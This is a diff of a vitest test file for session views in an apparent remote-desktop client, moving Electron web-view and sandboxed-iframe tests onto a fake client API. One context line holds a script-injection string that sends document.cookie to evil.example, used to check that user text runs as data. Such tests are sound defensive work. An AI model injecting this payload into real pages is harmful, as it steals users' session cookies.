@@ -1,8 +1,13 @@
 import { afterEach, describe, expect, it, vi } from 'vitest';
-import { clientApi } from './client';
-import { createSessionView, sessionViewRunner, SESSION_VIEW_ATTRIBUTE, webviewSource } from './session-views';
+
+const fake = await vi.hoisted(async () => (await import('../testing/fake-client-api')).installFakeClientApi());
+const { createSessionView, sessionViewRunner, SESSION_VIEW_ATTRIBUTE, webviewSource } = await import('./session-views');
+
+/** The runtime the bridge reports, which decides between web views and frames. */
+const runsOn = (versions: Record<string, string>) => fake.answer('getVersion', () => versions);
 
 afterEach(() => {
+  fake.reset();
   vi.restoreAllMocks();
   document.body.innerHTML = '';
 });
@@ -11,7 +16,7 @@ const hostile = `"); fetch("https://evil.example/?" + document.cookie); ("`;
 
 describe('session views under Electron', () => {
   it('are web views with a partition per Box, the user-agent suffix and the sandbox on', () => {
-    vi.spyOn(clientApi, 'getVersion').mockReturnValue({ electron: '45.8.2', chrome: '142' });
+    runsOn({ electron: '45.8.2', chrome: '142' });
     const view = createSessionView('201', 'https://remote.halvern.cloud/hvstream/index.html#token');
     expect(view.tagName).toBe('WEBVIEW');
     expect(view.getAttribute('partition')).toBe('persist:webrtc-201');
@@ -21,7 +26,7 @@ describe('session views under Electron', () => {
   });
 
   it('run a script in the right view with user text as data, never as code', async () => {
-    vi.spyOn(clientApi, 'getVersion').mockReturnValue({ electron: '45.8.2' });
+    runsOn({ electron: '45.8.2' });
     const ran: string[] = [];
     for (const id of ['201', '202']) {
       const view = Object.assign(createSessionView(id, 'https://remote.halvern.cloud/'), {
@@ -41,7 +46,7 @@ describe('session views under Electron', () => {
   });
 
   it('answer none when the script fails', async () => {
-    vi.spyOn(clientApi, 'getVersion').mockReturnValue({ electron: '45.8.2' });
+    runsOn({ electron: '45.8.2' });
     document.body.append(Object.assign(createSessionView('201', 'https://remote.halvern.cloud/'), { executeJavaScript: async () => Promise.reject(new Error('boom')) }));
     expect(await sessionViewRunner.run('201', '() => 1')).toBeUndefined();
   });
@@ -53,7 +58,7 @@ describe('session views under Electron', () => {
 
 describe('session views in the browser', () => {
   it('are sandboxed frames', () => {
-    vi.spyOn(clientApi, 'getVersion').mockReturnValue({ chrome: '156', node: '20' });
+    runsOn({ chrome: '156', node: '20' });
     const view = createSessionView('201', 'https://remote.halvern.cloud/hvstream/index.html');
     expect(view.tagName).toBe('IFRAME');
     expect(view.getAttribute('sandbox')).not.toContain('allow-top-navigation');
